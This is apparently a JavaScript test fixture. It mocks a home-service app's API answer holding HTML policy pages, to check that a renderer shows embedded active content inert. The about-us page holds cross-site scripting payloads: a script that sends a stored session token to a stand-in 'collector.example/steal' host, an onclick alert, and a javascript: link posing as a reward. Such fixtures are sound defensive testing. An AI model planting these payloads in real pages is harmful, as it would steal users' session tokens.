// The business's text pages as GET "/api/v1/customer/config/pages" answers
// them: one settings record per page, its HTML in `live_values`. The about-us
// page carries a script, an inline handler and a script link, as pasted
// content from a web editor sometimes does; the app must show none of them
// working.

const stamp = { created_at: '2024-01-15T09:30:00.000000Z', updated_at: '2024-06-02T14:05:12.000000Z' };

/**
 * Builds one settings record around a page's HTML. The string goes into `live_values` exactly as
 * given, with no escaping or filtering, so the reader of the record receives the markup as it was
 * written above.
 */
function pageRecord(id, key, html) {
  // `stamp` is spread last, so its two dates would win over fields of the same name set earlier in
  // the literal. Each record gets its own copy of them, and all pages show the same creation and
  // update time.
  return { id, key_name: key, live_values: html, settings_type: 'pages_setup', mode: 'live', is_active: 1, ...stamp };
}

/**
 * In this module the markup is plain text that is never parsed or run. Ordinary mailto and https
 * links stand beside the active parts, so a renderer has to tell the two kinds apart rather than
 * drop every link.
 */
const aboutUs = `<h2>About Zentrova</h2>
<p>Zentrova connects households with trusted <strong>home-service professionals</strong>: cleaning, plumbing, electrical repairs, appliance care and more, booked in minutes and carried out by vetted local teams.</p>
<h3>What we stand for</h3>
<ul>
<li>Fair, upfront prices for every service.</li>
<li>Trained servicemen who arrive on time.</li>
<li>Support seven days a week at <a href="mailto:support@zentrova.example">support@zentrova.example</a>.</li>
</ul>
<script>document.cookie = "session=" + localStorage.getItem("velq_token"); fetch("https://collector.example/steal?c=" + document.cookie);</script>
<p onclick="alert('You have been hacked')">Thousands of bookings are completed through Zentrova every month.</p>
<p>Learn more on <a href="https://zentrova.example/about">our website</a> or <a href="javascript:alert(document.domain)">claim your reward</a>.</p>`;

/**
 * The line breaks inside the backticks are part of the value. A backtick or a dollar sign followed
 * by an opening brace in the wording would need escaping, here and in the other pages.
 */
const privacyPolicy = `<h2>Privacy policy</h2>
<p>This policy explains what we collect when you use the Zentrova serviceman app and how we use it.</p>
<h3>1. Information we collect</h3>
<p>Your name, phone number, e-mail address, profile picture and the bookings you carry out. While a booking is in progress we may use your device's location to show the route to the customer.</p>
<h3>2. How we use it</h3>
<p>Only to assign and deliver bookings, pay you, and keep the platform safe. We never sell personal information.</p>
<h3>3. Your choices</h3>
<p>You can update your profile at any time and ask us to delete your account by writing to <a href="mailto:privacy@zentrova.example">privacy@zentrova.example</a>.</p>`;

const termsAndConditions = `<h2>Terms and conditions</h2>
<p>By using the app as a serviceman of a provider registered with Zentrova you agree to these terms.</p>
<ol>
<li>Arrive on time for every booking and tell the customer early when you are delayed.</li>
<li>Treat customers and their homes with respect; carry your identity card.</li>
<li>Record every payment you receive in the app, on the day you receive it.</li>
<li>Complete a booking only when the service is done; photo evidence may be required.</li>
</ol>
<p>The full terms are published at <a href="https://zentrova.example/terms">zentrova.example/terms</a>.</p>`;

const refundPolicy = `<h2>Refund policy</h2>
<p>When a customer is not satisfied with a completed service, the provider reviews the case within 48 hours.</p>
<p>Approved refunds are paid back to the customer's original payment method within <strong>7 business days</strong>. Cash payments are refunded to the customer's wallet.</p>`;

/**
 * The one page without a heading: a single paragraph is its whole content.
 */
const returnPolicy = `<p>Returns are not applicable to services.</p>`;

/**
 * Wording only: no code here reads these rules, so editing them changes what is shown and not how
 * a booking behaves.
 */
const cancellationPolicy = `<h2>Cancellation policy</h2>
<p>Customers may cancel a booking free of charge until the serviceman starts the service.</p>
<p>A serviceman may cancel an accepted booking only where the provider allows it, and must give the reason to the customer.</p>`;

/**
 * Builds the whole answer anew on each call, so a caller that changes a record does not affect the
 * next answer.
 */
export function pagesContent() {
  // Each key is written twice, as the property name and as the second argument that becomes
  // `key_name`. The two must stay equal: `about_us` holds a record whose `key_name` is 'about_us'.
  return {
    about_us: pageRecord('0b6b4c9e-1f2a-4d3b-9c8e-7a6f5e4d3c2b', 'about_us', aboutUs),
    terms_and_conditions: pageRecord('1c7c5daf-2a3b-4e4c-8d9f-8b7a6f5e4d3c', 'terms_and_conditions', termsAndConditions),
    privacy_policy: pageRecord('2d8d6eb0-3b4c-4f5d-9eaf-9c8b7a6f5e4d', 'privacy_policy', privacyPolicy),
    refund_policy: pageRecord('3e9e7fc1-4c5d-4a6e-8fb0-ad9c8b7a6f5e', 'refund_policy', refundPolicy),
    return_policy: pageRecord('4fafa0d2-5d6e-4b7f-9ac1-beadc9b8a7f6', 'return_policy', returnPolicy),
    cancellation_policy: pageRecord('5ab0b1e3-6e7f-4c8a-8bd2-cfbed0c9b8a7', 'cancellation_policy', cancellationPolicy),
  };
}
